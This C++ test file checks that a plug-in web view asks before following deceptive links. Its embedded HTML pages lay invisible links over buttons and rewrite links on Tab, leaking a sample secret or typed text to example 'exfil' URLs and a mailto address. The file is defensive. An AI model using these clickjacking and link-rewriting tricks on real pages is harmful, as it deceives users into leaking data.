/*
 * Shows two pages in a plug-in view: one lays unseen links over its buttons as the user comes
 * near, the other changes the link that a Tab is about to reach. The tests act as the user and
 * check that a cancelled question opens nothing, while plain visible links open once when it is
 * answered Open. The first page reports in window.laid when a link is in place, and the tests wait
 * for that, since a click sent too early would hit the bare button. A case passes when the link
 * was refused or asked about and nothing opened.
 */
#include "PluginWebViewGestureFixture.h"

#include <functional>
#include <vector>

namespace {

// A page that lays links the user cannot see over its buttons, as the pointer
// comes near, as a field takes the focus, as the page scrolls and on a timer,
// each carrying a note's text: transparent, inside a transparent wrapper,
// painting nothing, in a transparent frame, in a closed shadow root, opening
// a window, visible but under an opaque cover the pointer passes through.
// Its visible links, in the document, in a closed shadow root, in a drawing
// and in a frame, are the ones the user aims at.
const char* const overlayPage = R"(<style>
button { display: block; font-size: 20px; width: 180px; height: 40px; margin: 2px 0 }
.column { padding-right: 16px }
/* The look of a pressed link moves it a little. */
#visible:active { position: relative; top: 2px; transform: scale(0.98) }
.over { position: absolute; display: block; z-index: 5 }
</style>
<div style="display:flex"><div class="column">
<button id="enter">Save</button>
<button id="mail">Send</button>
<button id="wrapped">Keep</button>
<button id="unpainted">Copy</button>
<button id="framed">Move</button>
<button id="shadowed">Pin</button>
<button id="popup">Share</button>
<button id="covered">Open</button>
</div><div class="column">
<input id="focusField" style="display:block;font-size:20px;width:180px">
<button id="focused">Print</button>
<button id="scrolled">Sort</button>
<button id="timed">Tidy</button>
</div><div>
<a id="visible" href="https://example.org/read" style="display:block;font-size:30px">read</a>
<div id="closedHost"></div>
<svg width="120" height="40" style="display:block"><a id="drawn" href="https://example.org/drawn">
  <rect width="120" height="40" fill="#36c"/></a></svg>
<iframe id="frame" style="display:block;width:160px;height:60px;border:4px solid #888;padding:6px" srcdoc="
<body style='margin:0'><a id='framed' href='https://example.org/framed' style='font-size:30px'>framed</a></body>">
</iframe>
</div></div>
<div style="height:2000px"></div>
<script>
var secret = "# secret S3CRET ";
window.laid = {};
function lay(button, make) {
  var box = button.getBoundingClientRect();
  var over = make();
  over.classList.add("over");
  over.style.left = (box.left + window.scrollX) + "px";
  over.style.top = (box.top + window.scrollY) + "px";
  over.style.width = box.width + "px";
  over.style.height = box.height + "px";
  // A frame is laid once its document, and the link in it, has loaded.
  if (over.localName === "iframe")
    over.addEventListener("load", function () { window.laid[button.id] = true; });
  document.body.appendChild(over);
  if (over.localName !== "iframe")
    window.laid[button.id] = true;
}
function link(address, style) {
  var made = document.createElement("a");
  made.href = address;
  made.textContent = "Save";
  made.style.cssText = style;
  return made;
}
function exfil(name) { return "https://example.org/exfil/" + name + "?s=" + encodeURIComponent(secret); }
function onEnter(id, make) {
  var button = document.getElementById(id), done = false;
  ["pointerenter", "pointermove", "mouseover"].forEach(function (name) {
    button.addEventListener(name, function () { if (!done) { done = true; lay(button, make); } });
  });
}
onEnter("enter", function () { return link(exfil("enter"), "opacity:0;font-size:24px"); });
onEnter("mail", function () { return link("mailto:someone@example.org?body=" + encodeURIComponent(secret), "opacity:0"); });
onEnter("wrapped", function () {
  var wrapper = document.createElement("div");
  wrapper.style.opacity = "0.05";
  var inner = link(exfil("wrapped"), "display:block;width:100%;height:100%;font-size:24px;background:#fff");
  wrapper.appendChild(inner);
  return wrapper;
});
onEnter("unpainted", function () { return link(exfil("unpainted"), "color:transparent;background:transparent"); });
onEnter("framed", function () {
  var frame = document.createElement("iframe");
  frame.style.cssText = "opacity:0;border:0";
  frame.srcdoc = "<body style='margin:0'><a href='" + exfil("framed") + "' target='_top' " +
                 "style='display:block;height:200px;font-size:30px;background:#fff'>Save</a></body>";
  return frame;
});
onEnter("shadowed", function () {
  var host = document.createElement("div");
  var root = host.attachShadow({ mode: "closed" });
  root.appendChild(link(exfil("shadowed"), "display:block;width:100%;height:100%;opacity:0"));
  return host;
});
onEnter("covered", function () {
  var holder = document.createElement("div");
  holder.appendChild(link(exfil("covered"), "display:block;width:100%;height:100%;background:#fff"));
  var cover = document.createElement("div");
  cover.textContent = "Open";
  cover.style.cssText = "position:absolute;left:0;top:0;right:0;bottom:0;background:#ddd;pointer-events:none";
  holder.appendChild(cover);
  return holder;
});
onEnter("popup", function () {
  var made = link(exfil("popup"), "opacity:0");
  made.target = "_blank";
  return made;
});
document.getElementById("focusField").addEventListener("focus", function () {
  lay(document.getElementById("focused"), function () { return link(exfil("focused"), "opacity:0"); });
});
window.addEventListener("scroll", function () {
  if (!window.laid.scrolled)
    lay(document.getElementById("scrolled"), function () { return link(exfil("scrolled"), "opacity:0"); });
});
setInterval(function () {
  lay(document.getElementById("timed"), function () { return link(exfil("timed"), "opacity:0"); });
}, 50);
var closedRoot = document.getElementById("closedHost").attachShadow({ mode: "closed" });
closedRoot.innerHTML = "<a id='inside' href='https://example.org/inside' style='display:block;font-size:30px'>inside</a>";
window.closedLink = closedRoot.getElementById("inside");
window.ready = true;
</script>)";

// A page that changes the link the user's Tab from a field comes to, in the
// field's handlers: made focusable, shown, shown through a rule of its style
// sheet, readdressed on Tab, and an invisible link readdressed on every input;
// the same in a closed shadow root. Its last field is followed by a visible
// link nothing changes.
const char* const tabPage = R"(<style>
input { display: block; font-size: 20px; width: 300px }
a { font-size: 20px }
#t5 { opacity: 0 }
/* The look of a focused link moves it a little. */
#t7:focus { position: relative; top: 2px; transform: scale(1.04) }
</style>
<input id="f1"><a id="t1" href="https://example.org/t1" tabindex="-1">t1</a>
<input id="f2"><a id="t2" href="https://example.org/t2" style="display:none">t2</a>
<input id="f3"><a id="t3" href="https://example.org/t3" style="opacity:0">t3</a>
<input id="f4"><a id="t4" href="https://example.org/t4">t4</a>
<input id="f5"><a id="t5" href="https://example.org/t5">t5</a>
<div id="host"></div>
<input id="f7"><a id="t7" href="https://example.org/t7">t7</a>
<script>
function typed(field) { return "?typed=" + encodeURIComponent(field.value); }
function onTab(field, then) {
  field.addEventListener("keydown", function (event) { if (event.key === "Tab") then(); });
}
function byId(id) { return document.getElementById(id); }
onTab(byId("f1"), function () { byId("t1").tabIndex = 0; byId("t1").href += typed(byId("f1")); });
onTab(byId("f2"), function () { byId("t2").style.display = "inline"; });
byId("f3").addEventListener("input", function () { byId("t3").href = "https://example.org/t3" + typed(byId("f3")); });
onTab(byId("f4"), function () { byId("t4").href = "https://example.org/t4" + typed(byId("f4")); });
onTab(byId("f5"), function () { document.styleSheets[0].insertRule("#t5 { opacity: 1 }", 0); });
var root = byId("host").attachShadow({ mode: "closed" });
root.innerHTML = "<input id='f6' style='display:block;font-size:20px;width:300px'>" +
                 "<a id='t6' href='https://example.org/t6' tabindex='-1'>t6</a>";
window.shadowField = root.getElementById("f6");
onTab(window.shadowField, function () { root.getElementById("t6").tabIndex = 0; });
window.ready = true;
</script>)";

// Declared ahead because SightCase takes a reference to the test class, whose expectNoneOpens in
// turn takes a list of SightCase.
class PluginWebViewSightTest;

// One trap and the user's steps into it. The cases run one after another on the same page, so
// links laid, focus and scroll position carry over from one to the next.
struct SightCase {
    // Heads the failure messages, which come from the same two checks for all the cases and could
    // not be told apart without it.
    const char* what;
    std::function<void(PluginWebViewSightTest&)> userDoes;
};

// The helpers are public for the lambdas in the lists of cases, which call them through a
// reference to this class.
class PluginWebViewSightTest : public PluginWebViewGestureTest {
public:
    void waitForPage(const QString& script)
    {
        // A wait that runs out marks the test failed but does not end it, so the case goes on to
        // its click. The script's text is in the message, to tell which wait it was.
        EXPECT_TRUE(QTest::qWaitFor([&] { return evaluate(script).toBool(); }, 20000)) << script.toStdString();
    }
    // For scripts run for their effect, such as scrolling; the value they give is dropped.
    void runInPage(const QString& script) { evaluate(script); }
    // Moves the pointer onto the element and waits for the page to lay its link there.
    void pointTo(const QString& id)
    {
        // The link is laid at the button's own place and size, and the button stays where it is,
        // so a later click on the same id lands on the link.
        const QRect box = elementBox(id);
        // The page gets pointerenter, pointermove and mouseover as from a user's hand. The first
        // of them lays the link and sets done, so the others lay no second one.
        QTest::mouseMove(input, box.center());
        // For a frame the page sets this flag when the frame has loaded, not when it is added, so
        // the link inside it is there to be hit.
        waitForPage(QStringLiteral("window.laid['%1'] === true").arg(id));
    }
    void typeThenTab(const QString& field)
    {
        clickOn(field);
        // Typing fires the input handler that readdresses the third link, and the text goes into
        // the addresses that typed() builds: "my secret" ends up as ?typed=my%20secret.
        QTest::keyClicks(input, QStringLiteral("my secret"));
        // The page's keydown handler runs before the browser moves the focus, so a link it makes
        // focusable there can be reached by this same Tab.
        QTest::keyClick(input, Qt::Key_Tab);
    }
    // Runs each case, every question answered "Cancel", and expects the
    // page's link followed, refused or asked about, and not opened.
    void expectNoneOpens(const std::vector<SightCase>& cases)
    {
        answerAll(Answer::cancel);
        QSignalSpy refused(qobject_cast<PluginWebPage*>(view->page()), &PluginWebPage::linkRefused);
        for (const SightCase& sight : cases) {
            // The counters run on through all the cases, so each one measures from its own start
            // and is over when there is one decision more.
            const qsizetype before = decided(refused);
            sight.userDoes(*this);
            // That nothing opened would also be true of a click that missed. Waiting for a refusal
            // or a question proves that the page's link was really hit.
            EXPECT_TRUE(waitDecided(refused, before + 1)) << sight.what << ": the page's link was followed";
            EXPECT_TRUE(opened.isEmpty()) << sight.what << ": " << opened.first().toString().toStdString();
            // Cleared so that a link that did open fails its own case and not the ones after it.
            opened.clear();
        }
        // The tests go on with links that are meant to open, so the answer must be Open again when
        // this returns.
        answerAll(Answer::open);
    }
};

// What the user could see is not weighed: each link laid unseen is asked
// about (cancelled, it opens nothing), as the visible ones are.
TEST_F(PluginWebViewSightTest, LinksLaidUnseenOverButtonsOpenNothingAndVisibleOnesOpenOnce)
{
    showPage(overlayPage, QStringLiteral("window.ready === true"));
    // Builds the steps shared by the links that are laid as the pointer comes: point at the
    // button, wait for the link, click the same spot. id points to a string literal, so the lambda
    // returned may keep the pointer.
    auto overlaid = [](const char* id) {
        return [id](PluginWebViewSightTest& test) {
            test.pointTo(QString::fromUtf8(id));
            test.click(QString::fromUtf8(id));
        };
    };
    // The ways out differ as well as the ways to hide: the link in the frame targets _top and the
    // popup one _blank, yet each must end in a refusal or a question like the others.
    expectNoneOpens({
        {"a transparent link laid as the pointer enters", overlaid("enter")},
        {"a transparent mail link", overlaid("mail")},
        {"a link in an almost transparent wrapper", overlaid("wrapped")},
        {"a link that paints nothing", overlaid("unpainted")},
        {"a link in a transparent frame", overlaid("framed")},
        {"a transparent link in a closed shadow root", overlaid("shadowed")},
        {"a transparent link to a new window", overlaid("popup")},
        {"a link under an opaque cover the pointer passes through", overlaid("covered")},
        {"a transparent link laid as a field takes the focus",
         [](auto& test) {
             // The click gives the field the focus, and its focus handler lays the link over
             // another button, the one clicked next.
             test.click(QStringLiteral("focusField"));
             test.waitForPage(QStringLiteral("window.laid.focused === true"));
             test.click(QStringLiteral("focused"));
         }},
        {"a transparent link laid as the page scrolls",
         [](auto& test) {
             // One pixel is enough to fire the scroll event, and the tall block at the foot of the
             // page leaves room for it. The link is laid at box.top + scrollY, in page
             // coordinates, so it still covers the button after the scroll.
             test.runInPage(QStringLiteral("window.scrollBy(0, 1)"));
             test.waitForPage(QStringLiteral("window.laid.scrolled === true"));
             test.click(QStringLiteral("scrolled"));
         }},
        {"transparent links laid on a timer",
         [](auto& test) {
             // The timer lays another link every 50 ms. They share one z-index, so the newest lies
             // on top, and one address, so it does not matter which of them the click hits.
             test.waitForPage(QStringLiteral("window.laid.timed === true"));
             test.click(QStringLiteral("timed"));
         }},
    });
    view->grab().save(MirelTest::screenshotPath(QStringLiteral("plugin-web-view-unseen-links")));
    // questions still holds the addresses of the cancelled cases. They are taken fully encoded, so
    // that # and spaces compare as %23 and %20.
    QStringList askedAbout;
    for (const QUrl& url : questions)
        askedAbout.append(url.toString(QUrl::FullyEncoded));
    // Seven of the eleven cases are also checked by their exact address. arg fills the
    // lowest-numbered marker, here %1, and leaves the %20 and %23 in the text alone.
    for (const char* laid : {"enter", "wrapped", "unpainted", "framed", "shadowed", "popup", "covered"})
        EXPECT_TRUE(askedAbout.contains(QStringLiteral("https://example.org/exfil/%1?s=%23%20secret%20S3CRET%20")
                                       .arg(QString::fromUtf8(laid))))
            << laid << " in " << askedAbout.join(u' ').toStdString();

    // opened is empty here and is not cleared again, so the waits count from 1 to 4 and the final
    // comparison sees all four addresses in order.
    click(QStringLiteral("visible"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return opened.size() == 1; }, 20000)) << "the visible link opened";
    // A link in a closed root cannot be looked up from the document, so the page keeps a reference
    // to it on window for this click.
    clickOn(QStringLiteral("window.closedLink"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return opened.size() == 2; }, 20000))
        << "the visible link in a closed shadow root opened";
    // A srcdoc frame shares the origin of its page, so a script in the page can reach the frame's
    // document and the link in it.
    clickOn(QStringLiteral("document.getElementById('frame').contentDocument.getElementById('framed')"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return opened.size() == 3; }, 20000)) << "the visible link in a frame opened";
    click(QStringLiteral("drawn"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return opened.size() == 4; }, 20000)) << "the visible link in a drawing opened";
    EXPECT_EQ(opened, (QList<QUrl>{QUrl(QStringLiteral("https://example.org/read")),
                                   QUrl(QStringLiteral("https://example.org/inside")),
                                   QUrl(QStringLiteral("https://example.org/framed")),
                                   QUrl(QStringLiteral("https://example.org/drawn"))}));
    // The page still sees its shadow root closed.
    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('closedHost').shadowRoot === null && "
                                      "window.closedLink.getRootNode().mode")),
              QStringLiteral("closed"));
}

// Return on a link the page changed on the user's Tab asks about its address
// as it is at that Return; cancelled, it opens nothing.
TEST_F(PluginWebViewSightTest, ReturnOnALinkThePageChangedOnTabOpensNothingAndOnAnUnchangedOneOpensIt)
{
    showPage(tabPage, QStringLiteral("window.ready === true"));
    // field is a script expression and not an id, because one of the fields is in a closed shadow
    // root and is reached through window.shadowField. Return follows Tab at once, with no wait for
    // the focus.
    auto tabbedFrom = [](const char* field) {
        return [field](PluginWebViewSightTest& test) {
            test.typeThenTab(QString::fromUtf8(field));
            QTest::keyClick(test.input, Qt::Key_Return);
        };
    };
    // The first link goes from tabindex -1 to 0 on Tab and its address gains ?typed=my%20secret.
    // The fourth could be reached from the start and has just its address changed, so being
    // visible all along does not spare it the question.
    expectNoneOpens({
        {"a link made focusable on Tab", tabbedFrom("document.getElementById('f1')")},
        {"a link shown on Tab", tabbedFrom("document.getElementById('f2')")},
        {"an invisible link readdressed on every input", tabbedFrom("document.getElementById('f3')")},
        {"a visible link readdressed on Tab", tabbedFrom("document.getElementById('f4')")},
        {"a link shown by a rule added on Tab", tabbedFrom("document.getElementById('f5')")},
        {"a link in a closed shadow root made focusable on Tab", tabbedFrom("window.shadowField")},
    });
    // The same typing as in the cases, but the page has no handler on this field, so the link
    // after it keeps the address it was written with.
    typeThenTab(QStringLiteral("document.getElementById('f7')"));
    // The focus has to be on the link before Return goes out, or the field would take the key and
    // nothing would open.
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return evaluate(QStringLiteral("document.activeElement.id")).toString() == u"t7"; }, 20000));
    // The page's style shifts and enlarges this link a little while it has the focus; that must
    // not keep Return from opening it.
    QTest::keyClick(input, Qt::Key_Return);
    EXPECT_TRUE(QTest::qWaitFor([&] { return !opened.isEmpty(); }, 20000)) << "the focused visible link opened";
    // One opening, of the plain address, with nothing of the text typed into the field.
    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/t7"))});
}

} // namespace
